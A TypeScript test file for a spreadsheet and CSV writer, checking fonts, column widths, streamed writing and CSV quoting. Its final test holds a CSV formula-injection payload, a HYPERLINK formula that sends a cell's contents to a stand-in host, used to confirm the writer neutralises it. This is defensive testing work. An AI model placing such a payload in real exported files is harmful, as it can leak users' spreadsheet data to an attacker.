// The workbook is read back by unzipping it and reading its XML, not through the writer's
// library.
import { strFromU8, unzipSync } from 'fflate';
import { openCsvAsSheet } from '@qelvo/core/test-support';
import { describe, expect, it } from 'vitest';
import { csvField, writeCsv } from './csv.ts';
import { mkdtempSync, readFileSync, rmSync, statSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { columnLetters, writeSpreadsheet, writeSpreadsheetFile } from './spreadsheet.ts';

const unescape = (text: string) =>
  text
    .replace(/&lt;/g, '<')
    .replace(/&gt;/g, '>')
    .replace(/&quot;/g, '"')
    .replace(/&apos;/g, "'")
    .replace(/&amp;/g, '&');

interface ReadCell {
  text: string;
  bold: boolean;
  font: string;
  type: string | undefined;
}

function readWorkbook(bytes: Uint8Array) {
  const files = unzipSync(bytes);
  const xml = (name: string) => strFromU8(files[name]!);
  const workbook = xml('xl/workbook.xml');
  const sheetNames = [...workbook.matchAll(/<sheet [^>]*name="([^"]+)"/g)].map((m) => m[1]);
  const shared = files['xl/sharedStrings.xml']
    ? [...xml('xl/sharedStrings.xml').matchAll(/<si>([\s\S]*?)<\/si>/g)].map((m) =>
        unescape([...m[1]!.matchAll(/<t[^>]*>([\s\S]*?)<\/t>/g)].map((t) => t[1]).join('')),
      )
    : [];
  const styles = xml('xl/styles.xml');
  const fonts = [
    ...styles
      .match(/<fonts[^>]*>([\s\S]*?)<\/fonts>/)![1]!
      .matchAll(/<font>([\s\S]*?)<\/font>|<font\/>/g),
  ].map((m) => ({
    bold: /<b\/>/.test(m[1] ?? ''),
    name: /<name val="([^"]+)"/.exec(m[1] ?? '')?.[1] ?? '',
  }));
  const xfs = [
    ...styles
      .match(/<cellXfs[^>]*>([\s\S]*?)<\/cellXfs>/)![1]!
      .matchAll(/<xf [^>]*fontId="(\d+)"/g),
  ].map((m) => Number(m[1]));
  const sheet = xml('xl/worksheets/sheet1.xml');
  const cells = new Map<string, ReadCell>();
  for (const m of sheet.matchAll(/<c r="([A-Z]+\d+)"([^>]*?)(?:\/>|>([\s\S]*?)<\/c>)/g)) {
    const attrs = m[2]!;
    const type = /t="(\w+)"/.exec(attrs)?.[1];
    const style = Number(/s="(\d+)"/.exec(attrs)?.[1] ?? 0);
    const body = m[3] ?? '';
    const value = /<v>([\s\S]*?)<\/v>/.exec(body)?.[1];
    const inline = /<is>[\s\S]*?<t[^>]*>([\s\S]*?)<\/t>/.exec(body)?.[1];
    const text = type === 's' ? shared[Number(value)]! : unescape(inline ?? value ?? '');
    const font = fonts[xfs[style] ?? 0] ?? { bold: false, name: '' };
    cells.set(m[1]!, { text, bold: font.bold, font: font.name, type });
  }
  const widths = new Map<number, number>();
  for (const m of sheet.matchAll(/<col min="(\d+)" max="(\d+)" width="([\d.]+)"/g)) {
    for (let c = Number(m[1]); c <= Number(m[2]); c++) widths.set(c, Number(m[3]));
  }
  return { sheetNames, cells, widths };
}

describe('spreadsheet writer', () => {
  it('writes the keys in bold Calibri and every value as its text, cell by cell', async () => {
    const headers = ['invoice_no', 'amount', 'money', 'dollars', 'note', 'long_text', 'short'];
    const rows = [
      {
        invoice_no: 'INV-1',
        amount: 1250.5,
        money: '₹ 1,250.00',
        dollars: '$15',
        note: 'two\nlines "quoted"',
        long_text: 'x'.repeat(60),
        short: 'y'.repeat(10),
      },
      { invoice_no: 'INV-2' },
    ];
    const { sheetNames, cells, widths } = readWorkbook(await writeSpreadsheet(rows, headers));
    expect(sheetNames).toEqual(['Sheet1']);
    headers.forEach((key, i) => {
      const cell = cells.get(`${columnLetters(i)}1`)!;
      expect(cell).toMatchObject({ text: key, bold: true, font: 'Calibri' });
    });
    const row2 = (letter: string) => cells.get(`${letter}2`)!;
    expect(row2('A')).toMatchObject({ text: 'INV-1', bold: false, font: 'Calibri' });
    expect(row2('B').text).toBe('1250.5');
    expect(row2('B').type).not.toBe('n');
    expect(row2('C').text).toBe('₹ 1,250.00');
    expect(row2('D').text).toBe('$15');
    expect(row2('E').text).toBe('two\nlines "quoted"');
    expect(cells.get('B3')?.text ?? '').toBe('');
    expect(widths.get(6)).toBe(50);
    expect(widths.get(7)).toBe(12);
    // The header counts: a column whose data are empty is as wide as its key.
    expect(widths.get(1)).toBeCloseTo('invoice_no'.length * 1.2);
  });

  it('writes the same workbook from rows that come page by page, saying how far it is', async () => {
    const headers = ['invoice_no', 'customer', 'total', 'note'];
    const rows = Array.from({ length: 2_300 }, (_, i) => ({
      invoice_no: `INV-${i}`,
      customer: i % 7 ? `Guest ${i}` : 'مطعم "quoted" <b>&',
      total: i % 3 ? `₹ ${i}.50` : i,
      ...(i === 1_000 ? { note: 'n'.repeat(70) } : {}),
    }));
    const pages = async function* () {
      for (let at = 0; at < rows.length; at += 500) yield rows.slice(at, at + 500);
    };
    const dir = mkdtempSync(join(tmpdir(), 'qelvo-sheet-'));
    try {
      const steps: string[] = [];
      const path = join(dir, 'sheet.xlsx');
      const written = await writeSpreadsheetFile(path, headers, pages(), dir, (step, n) =>
        steps.push(`${step} ${n}`),
      );
      expect(written).toBe(rows.length);
      expect(statSync(path).mode & 0o777).toBe(0o600);
      expect(steps.slice(0, 2)).toEqual(['reading 500', 'reading 1000']);
      expect(steps).toContain('reading 2300');
      expect(steps.at(-1)).toBe('writing 2300');
      const streamed = readWorkbook(readFileSync(path));
      const whole = readWorkbook(await writeSpreadsheet(rows, headers));
      expect(streamed.sheetNames).toEqual(whole.sheetNames);
      expect(streamed.widths).toEqual(whole.widths);
      const texts = (book: typeof whole) =>
        [...book.cells].map(([at, cell]) => [at, cell.text, cell.bold, cell.font]);
      expect(texts(streamed)).toEqual(texts(whole));
      expect(streamed.cells.get('B2')!.text).toBe('مطعم "quoted" <b>&');
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });

  it('addresses columns past Z as spreadsheets do', async () => {
    expect([0, 25, 26, 29, 51, 52, 701, 702].map(columnLetters)).toEqual([
      'A',
      'Z',
      'AA',
      'AD',
      'AZ',
      'BA',
      'ZZ',
      'AAA',
    ]);
    const headers = Array.from({ length: 30 }, (_, i) => `k${i}`);
    const row = Object.fromEntries(headers.map((key) => [key, key.toUpperCase()]));
    const { cells } = readWorkbook(await writeSpreadsheet([row], headers));
    expect(cells.get('AD1')?.text).toBe('k29');
    expect(cells.get('AD2')?.text).toBe('K29');
  });
});

describe('CSV', () => {
  it.each([
    ['plain', 'plain'],
    ['₹ 1,250.00', '"₹ 1,250.00"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['$15', '$15'],
  ])('%j is written %j', (text, field) => {
    expect(csvField(text)).toBe(field);
  });

  it('writes UTF-8 with its mark, the header and CRLF lines', () => {
    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(
      writeCsv([{ a: 'مطعم', b: 2 }, { a: 'x,y' }], ['a', 'b']),
    );
    expect(text).toBe('\uFEFFa,b\r\nمطعم,2\r\n"x,y",\r\n');
  });

  it('writes names that look like formulas so a spreadsheet opens them as text', () => {
    const names = [
      '=HYPERLINK("http://evil.example/?"&A2,"Click for details")',
      '+SUM(1)',
      '-1+2',
      '@cmd',
      '\t=1',
    ];
    const rows = names.map((name) => ({ customer: name, total: -12.5 }));
    const text = new TextDecoder().decode(writeCsv(rows, ['customer', 'total']));
    expect(openCsvAsSheet(text).slice(1)).toEqual(
      names.map((name) => [
        { kind: 'text', text: name },
        { kind: 'number', value: -12.5 },
      ]),
    );
  });
});
